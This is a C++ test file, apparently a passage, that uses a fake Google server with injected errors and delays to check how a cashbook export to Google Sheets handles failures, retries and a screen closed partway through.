TEST_F(GenerateTest, FailureShowsExportFailed)
{
    server.addFault(fakegoogle::Fault{"POST", QStringLiteral("v4/spreadsheets"), 1, {}, 500});
    auto failing = start(preload());
    press(QStringLiteral("Continue"));
    ASSERT_TRUE(
        waitUntil([&] { return dialogText().contains("Couldn't generate the cashbook: "); }));
    EXPECT_EQ(openDialog()->windowTitle(), QStringLiteral("Export failed"));
    EXPECT_FALSE(state->busy());
    press(QStringLiteral("OK"));
    runTask(std::move(failing));
    EXPECT_TRUE(launcher.launched.isEmpty());
}

TEST_F(GenerateTest, ScreenClosedPartWayStopsQuietly)
{
    server.addFault(
        fakegoogle::Fault{"PUT", QStringLiteral("Summary"), 1, std::chrono::milliseconds(300)});
    auto task = start(preload());
    press(QStringLiteral("Continue"));
    ASSERT_TRUE(waitUntil([&] {
        return state->progress() &&
               state->progress()->phase == CashbookExportProgress::Phase::writing;
    }));
    window.reset(); // the screen and its state go
    runTask(std::move(task));
    EXPECT_TRUE(launcher.launched.isEmpty());
    // The build itself ran to its end: the export exists and is marked.
    EXPECT_EQ(server.drive().filesNamed(CashbookExport::exportTitle(kLabel)).size(), 1);
}

// ---- every write of the dashboard action faulted in turn ----

// The year exported over an earlier export; "Export failed" is answered with OK and the
// button pressed again.
class ExportRun : public GenerateTest, public fakegoogle::SweptFlow
{
public:
    ~ExportRun() override { TearDown(); }
    void TestBody() override {}
    fakegoogle::FakeGoogleServer &fakeServer() override { return server; }
    void setUp() override
    {
        SetUp();
        addMarkedExport(root);
    }
    void act() override
    {
        for (int attempt = 0; attempt < 3 && launcher.launched.isEmpty(); ++attempt) {
            auto task = start(preload());
            press(QStringLiteral("Continue"));
            ASSERT_TRUE(waitUntil([&] {
                return !launcher.launched.isEmpty() ||
                       dialogText().contains("Couldn't generate the cashbook: ");
            })) << logLines.join('\n').toStdString();
            if (launcher.launched.isEmpty())
                press(QStringLiteral("OK"));
            runTask(std::move(task));
        }
        EXPECT_EQ(launcher.launched.size(), 1) << logLines.join('\n').toStdString();
    }
};

} // namespace

// A styling batch that fails is logged and the export completes without the logo (the logo
// is written only after the styling went through); every other fault leaves what one clean
// run leaves.
TEST(CashbookExportSweep, EveryWriteSurvivesALostAnswerOrARefusal)
{
    const auto styling = [](int write, const QString &request) {
        // The first batch update gives the new spreadsheet its tabs; the later ones style it.
        return write > 1 && request.endsWith(QStringLiteral(":batchUpdate"));
    };
    const fakegoogle::SweepResult result = fakegoogle::sweep(
        QStringLiteral("cashbook export"), [] { return std::make_unique<ExportRun>(); }, styling);
    std::cout << result.summary().toStdString() << std::endl;
    EXPECT_GT(result.writes, 0);
    EXPECT_EQ(result.differences, 0) << result.report.join('\n').toStdString();
    // What a styling fault prescribes: the logo cell of each tab left empty, nothing else.
    for (const QString &line : result.prescribedReport) {
        if (line.startsWith(QStringLiteral("  "))) {
            EXPECT_TRUE(line.contains(QStringLiteral(": row 1: "))) << line.toStdString();
        }
    }
}
